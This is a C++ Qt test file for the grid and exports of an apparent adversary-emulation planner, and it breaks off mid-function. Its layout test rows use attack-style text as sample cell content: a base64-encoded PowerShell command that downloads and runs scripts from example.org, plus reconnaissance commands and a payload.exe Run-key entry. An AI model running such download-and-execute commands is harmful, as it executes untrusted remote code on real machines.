#include "planner/AboutUnit.h"
#include "planner/MainUnit.h"
#include "planner/SharedResourcesUnit.h"
#include "planner/SpreadsheetExport.h"
#include "store/Query.h"
#include "tests/support/CellText.h"
#include "tests/support/FileFaults.h"
#include "tests/support/Files.h"
#include "tests/support/Fixture.h"
#include "tests/support/LongTexts.h"
#include "tests/support/Looks.h"
#include "tests/support/Program.h"
#include "tests/support/ScriptedPlatform.h"
#include "tests/support/StepTime.h"
#include "widgets/AutoHeightRows.h"
#include "widgets/CellTextLayout.h"
#include "widgets/CheckComboBox.h"
#include "widgets/EmptyGridText.h"

#include <QApplication>
#include <QDir>
#include <QFontInfo>
#include <QHeaderView>
#include <QLabel>
#include <QPainter>
#include <QPointer>
#include <QTabWidget>
#include <QTextLayout>
#include <QTableView>
#include <QTemporaryDir>
#include <QToolButton>
#include <QXmlStreamReader>
#include <QtTest>
#include <QScrollBar>
#include <QStyleOptionSlider>

#include <optional>

using testsupport::contentsOf;
using testsupport::Fixture;
using testsupport::zipPart;
using testsupport::ScriptedPlatform;

struct MainFormTestAccess
{
    // The plan as a load leaves it; its row is stored when missing, since
    // the refresh of the grid names a plan without one as gone.
    static void setLoadedPlan(TMainForm &form, bool loaded, const QString &planId)
    {
        form.FPlanLoaded = loaded;
        form.FEmulationPlanID = planId;
        if (!planId.isEmpty() && !form.PlanRowExists(planId))
            form.FDConnection.exec(QStringLiteral("INSERT INTO emulation_plan (id, name, marked_color) VALUES ('%1', "
                                                  "'Plan', '#C0DCC0');")
                                       .arg(planId));
    }
    static void refresh(TMainForm &form, const QString &planId) { form.RefreshSpreadsheet(planId); }
};

namespace {

const QString PlanId = QStringLiteral("emulation-plan--00000000-0000-0000-0000-000000000001");
const QString OtherPlanId = QStringLiteral("emulation-plan--00000000-0000-0000-0000-000000000002");
const QString DatabaseMessage = QStringLiteral("Something went wrong! Please contact ") + QStringLiteral(KORVANE_SUPPORT_CONTACT);

QString testId(int n)
{
    return QStringLiteral("testing-guideline--00000000-0000-0000-0000-%1").arg(n, 12, 10, QLatin1Char('0'));
}

QString techniqueObjectId(const QString &number)
{
    return QStringLiteral("attack-pattern--") + number;
}

// One test row; the fields not given are distinct texts of their own.
struct TestRow
{
    int n = 1;
    QString name = QString();
    QString order = QString();
    QString color = QStringLiteral("#A6CAF0");
    QString plan = PlanId;
    QString description = QString();
    QString implementation = QString();
};

void insertTest(Fixture &db, const TestRow &t)
{
    store::Query q(QString::fromUtf8(Statements::Shared::InsertTestingGuideline), &db.connection());
    const QString n = QString::number(t.n);
    const QStringList values = {t.plan,
                                testId(t.n),
                                t.name.isNull() ? QStringLiteral("Test ") + n : t.name,
                                t.description.isNull() ? QStringLiteral("Description ") + n : t.description,
                                QStringLiteral("Framework ") + n,
                                t.implementation.isNull() ? QStringLiteral("Implementation ") + n : t.implementation,
                                QStringLiteral("Result ") + n,
                                QStringLiteral("IOC ") + n,
                                QStringLiteral("Lessons ") + n,
                                QStringLiteral("false"),
                                QStringLiteral("true"),
                                t.order.isNull() ? n : t.order,
                                t.color};
    for (int i = 0; i < values.size(); ++i)
        q.bind(i, values[i]);
    q.execSQL();
}

// A technique object in the knowledge base.
void insertTechnique(Fixture &db, const QString &number)
{
    store::Query q(QStringLiteral("INSERT INTO sdos_object (id, type, name) VALUES (:ID, 'attack-pattern', :NAME);"),
                   &db.connection());
    q.bind(0, techniqueObjectId(number));
    q.bind(1, QStringLiteral("Technique ") + number);
    q.execSQL();
}

void link(Fixture &db, int test, const QString &number)
{
    static int key = 0;
    store::Query q(QString::fromUtf8(Statements::Shared::InsertTestingGuidelineTechniques), &db.connection());
    q.bind(0, testId(test));
    q.bind(1, techniqueObjectId(number));
    q.bind(2, number);
    q.bind(3, QStringLiteral("db-key--link-%1").arg(++key));
    q.execSQL();
}

void tag(Fixture &db, int test, const QString &text)
{
    static int key = 0;
    store::Query q(QString::fromUtf8(Statements::Shared::InsertTestingGuidelineTags), &db.connection());
    q.bind(0, testId(test));
    q.bind(1, text);
    q.bind(2, QStringLiteral("#FF0000"));
    q.bind(3, QStringLiteral("db-key--tag-%1").arg(++key));
    q.execSQL();
}

// The three objects of start-up, made in the program's order, with the
// plan loaded as the plan commands leave it (toolbar enabled).
struct Program : testsupport::Program
{
    Program()
    {
        grid = find<QTableView>("cxGridSpreadsheet");
        options = find<CheckComboBox>("cxCheckComboBoxViewOptions");
    }
    void loadPlan(const QString &planId = PlanId)
    {
        MainFormTestAccess::setLoadedPlan(*main, true, planId);
        auto *toolbar = find<QWidget>("RzPanelSpreadsheetToolbar");
        toolbar->setEnabled(true);
        click("BitBtnRefreshSpreadsheet");
    }
    void click(const char *button) { QTest::mouseClick(find<QToolButton>(button), Qt::LeftButton); }
    // An export through its button, to `path` as typed in the save dialog.
    void exportTo(ScriptedPlatform &platform, const QString &button, const QString &path)
    {
        platform.answerSave(path);
        click(button.toLatin1().constData());
    }
    void showGrid()
    {
        main->show();
        find<QTabWidget>("RzPageControlViews")->setCurrentWidget(find<QWidget>("TabSheetExcel"));
        QVERIFY(QTest::qWaitForWindowExposed(main.get()));
    }

    int column(const QString &caption) const
    {
        for (int c = 0; c < grid->model()->columnCount(); ++c)
            if (grid->model()->headerData(c, Qt::Horizontal).toString() == caption)
                return c;
        qFatal("no column %s", qPrintable(caption));
    }
    QString text(int row, const QString &caption) const
    {
        return grid->model()->index(row, column(caption)).data().toString();
    }
    QStringList columnTexts(const QString &caption) const
    {
        QStringList texts;
        for (int r = 0; r < grid->model()->rowCount(); ++r)
            texts << text(r, caption);
        return texts;
    }
    QStringList shownCaptions() const
    {
        QStringList captions;
        const QHeaderView *header = grid->horizontalHeader();
        for (int visual = 0; visual < header->count(); ++visual) {
            const int c = header->logicalIndex(visual);
            if (!grid->isColumnHidden(c))
                captions << grid->model()->headerData(c, Qt::Horizontal).toString();
        }
        return captions;
    }

    QTableView *grid = nullptr;
    CheckComboBox *options = nullptr;
};

const QStringList StartCaptions = {"Name", "Framework", "Description", "Implementation", "Techniques"};

// ---- reading the exports back --------------------------------------------------

struct XlsxCell
{
    QString text;
    QString fill; // ARGB of the solid fill, empty for none
    QString fontColor;
    bool bold = false;
};

// The first sheet of a workbook as rows of cells, with each cell's fill and font.
struct Workbook
{
    explicit Workbook(const QString &path)
    {
        QStringList strings;
        QXmlStreamReader sst(zipPart(path, QStringLiteral("xl/sharedStrings.xml")));
        while (!sst.atEnd()) {
            sst.readNext();
            if (sst.isStartElement() && sst.name() == QLatin1String("si"))
                strings << QString();
            else if (sst.isStartElement() && sst.name() == QLatin1String("t"))
                strings.last() += sst.readElementText();
        }
        sharedStrings = strings;

        struct Font { QString color; bool bold = false; };
        QList<Font> fonts;
        QStringList fills;
        QList<QPair<int, int>> xfs; // font, fill
        QXmlStreamReader styles(zipPart(path, QStringLiteral("xl/styles.xml")));
        QString section;
        while (!styles.atEnd()) {
            styles.readNext();
            if (!styles.isStartElement())
                continue;
            const auto name = styles.name();
            const auto attrs = styles.attributes();
            if (name == QLatin1String("fonts") || name == QLatin1String("fills") || name == QLatin1String("cellXfs")
                || name == QLatin1String("cellStyleXfs"))
                section = name.toString();
            else if (section == QLatin1String("fonts") && name == QLatin1String("font"))
                fonts << Font{};
            else if (section == QLatin1String("fonts") && name == QLatin1String("b"))
                fonts.last().bold = true;
            else if (section == QLatin1String("fonts") && name == QLatin1String("color"))
                fonts.last().color = attrs.value(QLatin1String("rgb")).toString();
            else if (section == QLatin1String("fills") && name == QLatin1String("fill"))
                fills << QString();
            else if (section == QLatin1String("fills") && name == QLatin1String("fgColor"))
                fills.last() = attrs.value(QLatin1String("rgb")).toString();
            else if (section == QLatin1String("cellXfs") && name == QLatin1String("xf"))
                xfs << qMakePair(attrs.value(QLatin1String("fontId")).toInt(), attrs.value(QLatin1String("fillId")).toInt());
        }

        QXmlStreamReader sheet(zipPart(path, QStringLiteral("xl/worksheets/sheet1.xml")));
        while (!sheet.atEnd()) {
            sheet.readNext();
            if (sheet.isStartElement() && sheet.name() == QLatin1String("row")) {
                rows.append(QList<XlsxCell>());
                // A row without a height of its own has the sheet's default.
                const auto attrs = sheet.attributes();
                heights.append(attrs.value(QLatin1String("customHeight")) == QLatin1String("1")
                                   ? attrs.value(QLatin1String("ht")).toDouble()
                                   : defaultHeight);
            } else if (sheet.isStartElement() && sheet.name() == QLatin1String("sheetFormatPr")) {
                defaultHeight = sheet.attributes().value(QLatin1String("defaultRowHeight")).toDouble();
            } else if (sheet.isStartElement() && sheet.name() == QLatin1String("c")) {
                const auto attrs = sheet.attributes();
                const QString ref = attrs.value(QLatin1String("r")).toString();
                int column = 0;
                for (const QChar c : ref) {
                    if (!c.isLetter())
                        break;
                    column = column * 26 + (c.unicode() - 'A' + 1);
                }
                XlsxCell cell;
                const int xf = attrs.value(QLatin1String("s")).toInt();
                if (xf < xfs.size()) {
                    const auto [font, fill] = xfs[xf];
                    cell.fill = fill < fills.size() ? fills[fill] : QString();
                    cell.fontColor = font < fonts.size() ? fonts[font].color : QString();
                    cell.bold = font < fonts.size() && fonts[font].bold;
                }
                const bool shared = attrs.value(QLatin1String("t")) == QLatin1String("s");
                while (!(sheet.isEndElement() && sheet.name() == QLatin1String("c")) && !sheet.atEnd()) {
                    sheet.readNext();
                    if (sheet.isStartElement() && sheet.name() == QLatin1String("v")) {
                        const QString v = sheet.readElementText();
                        cell.text = shared ? strings.value(v.toInt()) : v;
                    }
                }
                QList<XlsxCell> &row = rows.last();
                while (row.size() < column - 1)
                    row.append(XlsxCell{});
                row.append(cell);
            }
        }
        valid = !sheet.hasError() && !styles.hasError() && !sst.hasError() && !rows.isEmpty();
    }
    QStringList rowTexts(int row) const
    {
        QStringList texts;
        for (const XlsxCell &cell : rows.value(row))
            texts << cell.text;
        return texts;
    }
    bool valid = false;
    QStringList sharedStrings;
    QList<QList<XlsxCell>> rows;
    QList<double> heights; // points, one per row
    double defaultHeight = 0;
};

struct HtmlCell
{
    QString text;
    QString style;
};

// The header and body cells of the exported page, read as XML.
struct HtmlPage
{
    explicit HtmlPage(const QString &path)
    {
        QFile file(path);
        if (!file.open(QIODevice::ReadOnly))
            return;
        raw = file.readAll();
        QXmlStreamReader xml(raw);
        HtmlCell *cell = nullptr;
        while (!xml.atEnd()) {
            xml.readNext();
            if (xml.isStartElement()) {
                const auto name = xml.name();
                if (name == QLatin1String("tr") && !headers.isEmpty())
                    rows.append(QList<HtmlCell>());
                if (name == QLatin1String("th")) {
                    headers.append(HtmlCell{});
                    cell = &headers.last();
                } else if (name == QLatin1String("td")) {
                    rows.last().append(HtmlCell{QString(), xml.attributes().value(QLatin1String("style")).toString()});
                    cell = &rows.last().last();
                } else if (name == QLatin1String("br") && cell) {
                    cell->text += QLatin1Char('\n');
                } else if (name == QLatin1String("style")) {
                    css = xml.readElementText();
                }
            } else if (xml.isCharacters() && cell) {
                cell->text += xml.text();
            } else if (xml.isEndElement() && (xml.name() == QLatin1String("td") || xml.name() == QLatin1String("th"))) {
                cell = nullptr;
            }
        }
        wellFormed = !xml.hasError();
    }
    QStringList headerTexts() const
    {
        QStringList texts;
        for (const HtmlCell &c : headers)
            texts << c.text;
        return texts;
    }
    QByteArray raw;
    bool wellFormed = false;
    QString css;
    QList<HtmlCell> headers;
    QList<QList<HtmlCell>> rows;
};

// A text of `length` characters: numbered words between blanks.
QString wordsOfLength(qsizetype length)
{
    QString text;
    text.reserve(length + 16);
    for (int n = 0; text.size() < length; ++n)
        text += QStringLiteral("word%1 ").arg(n % 1000);
    text.truncate(length);
    return text;
}

// The text as a workbook cell or the page holds it: line feeds only, for
// CR LF and for a lone CR.
QString withLineFeeds(QString text)
{
    return text.replace(QStringLiteral("\r\n"), QStringLiteral("\n")).replace(QLatin1Char('\r'), QLatin1Char('\n'));
}

// The grid's font as laid out in a workbook: pixels at 96 per inch.
struct WorkbookFont
{
    WorkbookFont() : font(QStringLiteral("MS Sans Serif")), device(1, 1, QImage::Format_RGB32)
    {
        font.setPointSize(8);
        device.setDotsPerMeterX(qRound(96 / 0.0254));
        device.setDotsPerMeterY(qRound(96 / 0.0254));
    }
    QFont font;
    QImage device;
};

void writeFile(const QString &path, const QByteArray &bytes)
{
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly));
    file.write(bytes);
}

QColor pixelOf(const QImage &image, const QRect &cell)
{
    // Bottom-right corner inside the cell, clear of the text and the grid line.
    return image.pixelColor(cell.right() - 3, cell.bottom() - 2);
}

// A cell's margins, left, top, right and bottom, and the grid line right
// of it and below it.
const QMargins CellMargins(3, 2, 3, 2);
constexpr int GridLine = 1;

// A font whose lines are further apart than they are high (its leading is
// not 0), as the grid's font is on some machines.
const QString LeadingFontFamily = QStringLiteral("DejaVu Math TeX Gyre");

// The column width of a row of the layout tables below that is not a
// number of pixels: the column as wide as the text's widest line (on one
// line) needs, with the cell's margins and its grid line, less a pixel.
constexpr int PixelTooNarrow = -1;

// Texts with a word wider than the column they are shown in (and a few
// without one), with that column's width in pixels (0: the Description
// column's width at start); then texts whose line breaks and tabs decide
// their lines. With `fonts`, each row also names the font the grid shows
// (empty: its own), and a few rows show texts in a font with leading.
void addLongWordRows(bool fonts)
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<int>("columnWidth"); // pixels; 0: the column's width at start; or PixelTooNarrow
    if (fonts)
        QTest::addColumn<QString>("fontFamily");
    const auto row = [fonts](const char *name, const QString &text, int width, const QString &family = QString()) {
        auto &data = QTest::newRow(name) << text << width;
        if (fonts)
            data << family;
    };
    const QString hash = QStringLiteral("e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855");
    QString script;
    for (int i = 0; i < 2; ++i)
        script += QStringLiteral("IEX (New-Object Net.WebClient).DownloadString('https://example.org/stage%1.ps1'); ").arg(i);
    const QByteArray utf16(reinterpret_cast<const char *>(script.utf16()), script.size() * 2);
    const QString encoded = QString::fromLatin1(utf16.toBase64());
    row("a hash", hash, 0);
    row("hashes, one a line", hash + QStringLiteral("\r\n") + hash.toUpper(), 0);
    row("a base64 command", QStringLiteral("powershell.exe -NoProfile -EncodedCommand ") + encoded, 0);
    row("a Windows path", QStringLiteral("Copies ")
                              + QStringLiteral("C:\\ProgramData\\Microsoft\\Windows\\Start_Menu\\Programs\\").repeated(4)
                              + QStringLiteral("payload.exe into place."),
        0);
    row("an address", QStringLiteral("https://example.org/downloads/") + QStringLiteral("a1b2c3d4e5f6").repeated(6)
                          + QStringLiteral("?token=") + QStringLiteral("Zm9vYmFy").repeated(5),
        0);
    row("words", wordsOfLength(300), 0);
    row("CJK in a narrow column",
        QString::fromUtf8("\xe8\xbf\x9c\xe7\xa8\x8b\xe6\x89\xa7\xe8\xa1\x8c\xe5\x91\xbd\xe4\xbb\xa4"
                          "\xe5\xb9\xb6\xe8\xae\xb0\xe5\xbd\x95\xe7\xbb\x93\xe6\x9e\x9c").repeated(2),
        70);
    // Words a little wider than half their column: one a line, each whole.
    row("words wider than half their column", QStringLiteral("Enumerating ").repeated(12), 120);
    // Wider than any Latin-1 character, and so few that as many Latin-1
    // characters would fit on one line of the column.
    row("wide characters in a narrow column", QString::fromUtf8("\xe2\x80\xb1").repeated(4), 66);

    // A tab is a blank: the words go on as few lines as blanks would give.
    row("tabs in a narrow column", QStringLiteral("net\tuser\t/domain\tadmin"), 60);
    row("tabs", QStringLiteral("Name\tValue\r\nHKLM\\Software\\Run\tpayload.exe\r\n\tindented"), 0);
    // Every kind of line break ends a line, a lone CR too.
    row("a lone CR", QStringLiteral("first line\rsecond line"), 0);
    row("CR LF, CR and LF", QStringLiteral("whoami /all\r\nnet user\rnet group\nipconfig /all"), 0);
    row("an empty line between two", QStringLiteral("first\r\n\r\nthird"), 0);
    // A pixel more room would take the text on one line.
    row("a line a pixel too long for its column", QStringLiteral("Remote System Discovery through net view"),
        PixelTooNarrow);
    if (fonts) {
        row("words, a font with leading", wordsOfLength(300), 0, LeadingFontFamily);
        row("line breaks and tabs, a font with leading",
            QStringLiteral("whoami /all\r\nnet\tuser\rnet group\nipconfig /all"), 0, LeadingFontFamily);
        row("a long word, a font with leading", hash + QStringLiteral(" ") + hash, 120, LeadingFontFamily);
    }
}

// The grid's font, or a font of this family at the grid's size.
QFont gridFont(const QString &family)
{
    QFont font(family.isEmpty() ? QStringLiteral("MS Sans Serif") : family);
    font.setPointSize(8);
    return font;
}

// The column width a row of a layout table gives (0: leave it as it is).
int columnWidthFor(int width, const QString &text, const QFont &font, QPaintDevice *device = nullptr)
{
    if (width != PixelTooNarrow)
        return width;
    return testsupport::naturalWidth(text, font, device) + CellMargins.left() + CellMargins.right() + GridLine - 1;
}

// A loaded plan of two tests on screen: the first described by `text`, the
// second by one line; the grid in its own font, or in one of `fontFamily` at
// the grid's size.
struct DescribedTests
{
    DescribedTests(const QString &text, const QString &fontFamily)
    {
        insertTest(db, {.n = 1, .order = "1", .description = text});
        insertTest(db, {.n = 2, .order = "2", .description = "one line"});
        p = std::make_unique<Program>();
        if (!fontFamily.isEmpty())
            p->grid->setFont(gridFont(fontFamily));
        p->showGrid();
        p->loadPlan();
        column = p->column(QStringLiteral("Description"));
    }
    Fixture db{Fixture::Place::BesideProgram};
    ScriptedPlatform platform;
    std::unique_ptr<Program> p;
    int column = -1;
};

// The cell of `row` and `column` shows `text` whole: its row is exactly as
// tall as the text's lines need at the width the cell paints them in, and
// the cell paints every line inside its margins, the last one included.
void checkShownWhole(Program &p, int row, int column, const QString &text)
{
    const QModelIndex index = p.grid->model()->index(row, column);
    p.grid->scrollTo(index);
    // The rectangle the cell paints in: without the grid lines right of it and below it.
    const QRect cell = p.grid->visualRect(index);
    QCOMPARE(cell.size(), QSize(p.grid->columnWidth(column) - GridLine, p.grid->rowHeight(row) - GridLine));
    const int room = cell.width() - CellMargins.left() - CellMargins.right();
    const testsupport::CellLines expected(text, p.grid->font(), room);
    const int oneLine = qCeil(testsupport::CellLines(QString(), gridFont(QString()), room).height);
    const int needed = std::max(oneLine, qCeil(expected.height)) + CellMargins.top() + CellMargins.bottom() + GridLine;
    const int height = p.grid->rowHeight(row);
    const QString shown = QStringLiteral("row of %1 px; %2 lines need %3 px at %4 px wide")
                              .arg(height).arg(expected.count()).arg(needed).arg(room);
    QVERIFY2(height == needed, qPrintable(shown));
    const QImage image = p.grid->viewport()->grab().toImage();
    const QString fault = testsupport::cellPaintFault(image, cell, CellMargins, expected, QColor(0xD9, 0xEA, 0xF7));
    QVERIFY2(fault.isEmpty(), qPrintable(fault + QStringLiteral("; ") + shown));
}

// Where a part of a scroll bar (an arrow, the thumb) is drawn, in the bar's
// own coordinates.
QRect scrollBarPart(const QScrollBar *bar, QStyle::SubControl part)
{
    QStyleOptionSlider option;
    option.initFrom(bar);
    option.orientation = bar->orientation();
    option.minimum = bar->minimum();
    option.maximum = bar->maximum();
    option.sliderPosition = bar->sliderPosition();
    option.sliderValue = bar->value();
    option.singleStep = bar->singleStep();
    option.pageStep = bar->pageStep();
    return bar->style()->subControlRect(QStyle::CC_ScrollBar, &option, part, bar);
}

// The lines a cell shows of `text` in `room` pixels: as many of its lines as
// fit in the tallest a cell shows; `cut` tells whether lines were left out.
// Only the first `prefix` characters are laid out, which must hold more
// lines than that.
testsupport::CellLines shownLinesOf(const QString &text, const QFont &font, int room, qsizetype prefix, bool *cut)
{
    testsupport::CellLines lines(text.left(prefix), font, room);
    qsizetype shown = 0;
    while (shown < lines.count() && lines.lines[shown].top + lines.lines[shown].height <= CellTextLayout::MaxHeight)
        ++shown;
    *cut = shown < lines.count() || prefix < text.size();
    lines.lines.resize(shown);
    lines.height = shown > 0 ? lines.lines.last().top + lines.lines.last().height : 0;
    return lines;
}

} // namespace

class TestGrid : public QObject
{
    Q_OBJECT

private slots:
    void cleanup();

    void testsInOrderWithTheirStoredTexts();
    void nameCellColours_data();
    void nameCellColours();
    void techniqueAndTagTexts_data();
    void techniqueAndTagTexts();
    void columnChoice_data();
    void columnChoice();
    void columnChoiceInTheDropDown_data();
    void columnChoiceInTheDropDown();
    void emptyGridText_data();
    void emptyGridText();
    void refreshButton_data();
    void refreshButton();
    void failedReloadLeavesGridEmpty();
    void rowsAsTallAsTheirLines_data();
    void rowsAsTallAsTheirLines();
    void longValuesCostWhatTheyShow_data();
    void longValuesCostWhatTheyShow();
    void cellTextLinesAsOneLayoutGivesThem_data();
    void cellTextLinesAsOneLayoutGivesThem();
    void rowsOnScreenAsTallAsTheirLines_data();
    void rowsOnScreenAsTallAsTheirLines();
    void longWordsShowWhole_data();
    void longWordsShowWhole();
    void fitToTextShowsEveryLineWhole_data();
    void fitToTextShowsEveryLineWhole();
    void gridPaintsItsStyles();
    void gridHelpersLeaveBeforeTheGrid();

    void exportFileNames_data();
    void exportFileNames();
    void replacedExtensionAsksBeforeReplacing_data();
    void replacedExtensionAsksBeforeReplacing();
    void workbookReadBack();
    void workbookRowsShowEveryLine_data();
    void workbookRowsShowEveryLine();
    void workbookRowsBreakWordsAsTheSpreadsheetDoes_data();
    void workbookRowsBreakWordsAsTheSpreadsheetDoes();
    void longTextsCutOnlyInTheWorkbook_data();
    void longTextsCutOnlyInTheWorkbook();
    void pageReadBack();
    void failedExportKeepsExistingFile_data();
    void failedExportKeepsExistingFile();
    void disabledToolbarCaptionsLookDisabled_data();
    void disabledToolbarCaptionsLookDisabled();
    void workbookRowsOfFewCharactersInNarrowColumns_data();
    void workbookRowsOfFewCharactersInNarrowColumns();
};

void TestGrid::cleanup()
{
    testsupport::removeProgramDatabase();
}

void TestGrid::testsInOrderWithTheirStoredTexts()
{
    Fixture db(Fixture::Place::BesideProgram);
    insertTest(db, {.n = 1, .name = "ten", .order = "10"});
    insertTest(db, {.n = 2, .name = "nine", .order = "9"});
    insertTest(db, {.n = 3, .name = "two", .order = "2"});
    insertTest(db, {.n = 4, .name = "other plan", .order = "1", .plan = OtherPlanId});
    ScriptedPlatform platform;
    Program p;
    p.loadPlan();

    QCOMPARE(p.columnTexts("Name"), (QStringList{"two", "nine", "ten"}));
    const struct { const char *caption; const char *text; } columns[] = {
        {"Framework", "Framework 3"},       {"Description", "Description 3"}, {"Implementation", "Implementation 3"},
        {"Testing Results", "Result 3"},    {"Detected IOCs", "IOC 3"},       {"Lessons Learned", "Lessons 3"},
        {"Test Revoked", "false"},          {"Test Completed", "true"},       {"Order No.", "2"},
        {"Marked Color", "#A6CAF0"},
    };
    for (const auto &c : columns)
        QCOMPARE(p.text(0, QLatin1String(c.caption)), QLatin1String(c.text));
    QCOMPARE(p.text(0, QString()), testId(3)); // the hidden key column
    QVERIFY(platform.messages.isEmpty());
    QVERIFY(platform.errors.isEmpty());
}

void TestGrid::nameCellColours_data()
{
    QTest::addColumn<QString>("color");
    QTest::addColumn<QColor>("background"); // invalid: the plain cell style
    QTest::addColumn<QColor>("text");
    QTest::newRow("sum 384 white") << "#808080" << QColor(0x80, 0x80, 0x80) << QColor(Qt::white);
    QTest::newRow("sum 385 black") << "#808081" << QColor(0x80, 0x80, 0x81) << QColor(Qt::black);
    QTest::newRow("white") << "#FFFFFF" << QColor(Qt::white) << QColor(Qt::black);
    QTest::newRow("black") << "#000000" << QColor(Qt::black) << QColor(Qt::white);
    QTest::newRow("lower case") << "#ff8c00" << QColor(0xFF, 0x8C, 0x00) << QColor(Qt::black);
    QTest::newRow("not a colour") << "#GGGGGG" << QColor() << QColor();
    QTest::newRow("empty") << "" << QColor() << QColor();
}

void TestGrid::nameCellColours()
{
    QFETCH(QString, color);
    QFETCH(QColor, background);
    QFETCH(QColor, text);
    Fixture db(Fixture::Place::BesideProgram);
    insertTest(db, {.n = 1, .order = "1", .color = color});
    insertTest(db, {.n = 2, .order = "2", .color = "#316AC5"});
    ScriptedPlatform platform;
    Program p;
    p.loadPlan();

    // An unreadable colour breaks neither the reload nor the rows after it.
    QCOMPARE(p.grid->model()->rowCount(), 2);
    QVERIFY(platform.errors.isEmpty());
    const QModelIndex name = p.grid->model()->index(0, p.column("Name"));
    QCOMPARE(name.data(Qt::BackgroundRole).value<QColor>(), background);
    QCOMPARE(name.data(Qt::ForegroundRole).value<QColor>(), text);
    QCOMPARE(p.grid->model()->index(1, p.column("Name")).data(Qt::BackgroundRole).value<QColor>(),
             QColor(0x31, 0x6A, 0xC5));

    // As painted (no row selected): the cell's own colour or the plain cell colour.
    p.showGrid();
    p.grid->clearSelection();
    const QImage image = p.grid->viewport()->grab().toImage();
    QCOMPARE(pixelOf(image, p.grid->visualRect(name)), background.isValid() ? background : QColor(0xD9, 0xEA, 0xF7));
}

void TestGrid::techniqueAndTagTexts_data()
{
    QTest::addColumn<QStringList>("links");   // technique numbers; "?" in front: no technique object
    QTest::addColumn<QStringList>("tags");
    QTest::addColumn<QStringList>("techniqueLines");
    QTest::addColumn<QString>("tagText");
    QTest::newRow("three links") << QStringList{"T1001", "T1002", "T1003"} << QStringList{}
                                 << QStringList{"T1001", "T1002", "T1003"} << "";
    QTest::newRow("no link") << QStringList{} << QStringList{"solo"} << QStringList{} << "solo";
    QTest::newRow("technique object missing") << QStringList{"?T9999", "T1001"} << QStringList{}
                                              << QStringList{"T1001"} << "";
    QTest::newRow("two tags") << QStringList{"T1002"} << QStringList{"first", "second"} << QStringList{"T1002"}
                              << "first\r\nsecond";
}

void TestGrid::techniqueAndTagTexts()
{
    QFETCH(QStringList, links);
    QFETCH(QStringList, tags);
    QFETCH(QStringList, techniqueLines);
    QFETCH(QString, tagText);
    Fixture db(Fixture::Place::BesideProgram);
    for (const char *number : {"T1001", "T1002", "T1003"})
        insertTechnique(db, QLatin1String(number));
    insertTest(db, {.n = 1});
    insertTest(db, {.n = 2});
    link(db, 2, QStringLiteral("T1003")); // another test's link is not listed
    tag(db, 2, QStringLiteral("not mine"));
    for (const QString &l : links)
        link(db, 1, l.startsWith(QLatin1Char('?')) ? l.mid(1) : l);
    for (const QString &t : tags)
        tag(db, 1, t);
    ScriptedPlatform platform;
    Program p;
    p.loadPlan();

    const QString techniques = p.text(0, QStringLiteral("Techniques"));
    // One number per line, CR LF between two and none after the last; the
    // statement gives no order.
    QStringList got = techniques.isEmpty() ? QStringList{} : techniques.split(QStringLiteral("\r\n"));
    QCOMPARE(techniques.count(QLatin1Char('\n')), techniques.count(QStringLiteral("\r\n")));
    got.sort();
    QCOMPARE(got, techniqueLines);
    QCOMPARE(p.text(0, QStringLiteral("Tags")), tagText);
}

void TestGrid::columnChoice_data()
{
    QTest::addColumn<QList<int>>("clicks"); // items toggled, in turn
    QTest::addColumn<QStringList>("shown");
    QTest::newRow("at start") << QList<int>{} << StartCaptions;
    QTest::newRow("everything unchecked leaves Name") << QList<int>{0, 1, 2, 3} << QStringList{"Name"};
    QTest::newRow("Tags checked") << QList<int>{4} << StartCaptions + QStringList{"Tags"};
    QTest::newRow("unchecked and checked again") << QList<int>{1, 1} << StartCaptions;
    QTest::newRow("every item") << QList<int>{4, 5, 6, 7, 8, 9, 10}
                                << StartCaptions + QStringList{"Tags", "Testing Results", "Detected IOCs",
                                                               "Lessons Learned", "Test Revoked", "Test Completed",
                                                               "Order No."};
    QTest::newRow("mixed") << QList<int>{0, 10, 3} << QStringList{"Name", "Description", "Implementation", "Order No."};
}

void TestGrid::columnChoice()
{
    QFETCH(QList<int>, clicks);
    QFETCH(QStringList, shown);
    Fixture db(Fixture::Place::BesideProgram);
    insertTest(db, {.n = 1});
    ScriptedPlatform platform;
    Program p;

    QCOMPARE(p.options->checkItemCount(), 11);
    const QStringList items = {"Framework",   "Description",     "Implementation", "Techniques",
                               "Tags",        "Testing Results", "Detected IOCs",  "Lessons Learned",
                               "Test Revoked", "Test Completed", "Order No."};
    for (int i = 0; i < items.size(); ++i)
        QCOMPARE(p.options->itemText(i), items[i]);
    QCOMPARE(p.options->value(), quint64(15));

    p.loadPlan();
    for (const int item : clicks)
        p.options->toggle(item);
    QCOMPARE(p.shownCaptions(), shown);
    // The choice outlasts a reload.
    p.click("BitBtnRefreshSpreadsheet");
    QCOMPARE(p.shownCaptions(), shown);
}

void TestGrid::columnChoiceInTheDropDown_data()
{
    // What the user does in the open drop-down: "down" (arrow key), "space",
    // "return", "escape", "click N" (a click on item N), "release N" (a
    // button released over item N); "open" opens it again.
    QTest::addColumn<QStringList>("actions");
    QTest::addColumn<QStringList>("shown");
    QTest::addColumn<bool>("open"); // the drop-down after the last action
    const QStringList toTags = {"down", "down", "down", "down"};
    const QStringList withTags = StartCaptions + QStringList{"Tags"};
    const QStringList withoutDescription = {"Name", "Framework", "Implementation", "Techniques"};
    QTest::newRow("space ticks an item: its column shows at once") << toTags + QStringList{"space"} << withTags << true;
    QTest::newRow("space and return") << toTags + QStringList{"space", "return"} << withTags << false;
    QTest::newRow("space unticks an item, escape") << QStringList{"down", "space", "escape"} << withoutDescription
                                                   << false;
    QTest::newRow("space twice") << toTags + QStringList{"space", "space"} << StartCaptions << true;
    QTest::newRow("a click ticks an item: its column shows at once") << QStringList{"click 4"} << withTags << true;
    QTest::newRow("a click, then return closes") << QStringList{"click 4", "return"} << withTags << false;
    QTest::newRow("a click, then escape closes") << QStringList{"click 4", "escape"} << withTags << false;
    QTest::newRow("a click, escape, then return in the next drop-down")
        << QStringList{"click 4", "escape", "open", "return"} << withTags << false;
    QTest::newRow("a click unticks an item") << QStringList{"click 1"} << withoutDescription << true;
    QTest::newRow("click and space on one item") << QStringList{"click 4", "space"} << StartCaptions << true;
    QTest::newRow("two clicks on one item") << QStringList{"click 4", "click 4"} << StartCaptions << true;
    QTest::newRow("the click opening the drop-down ends over an item") << QStringList{"release 4"} << StartCaptions
                                                                       << true;
    QTest::newRow("return without a change") << QStringList{"return"} << StartCaptions << false;
}

void TestGrid::columnChoiceInTheDropDown()
{
    QFETCH(QStringList, actions);
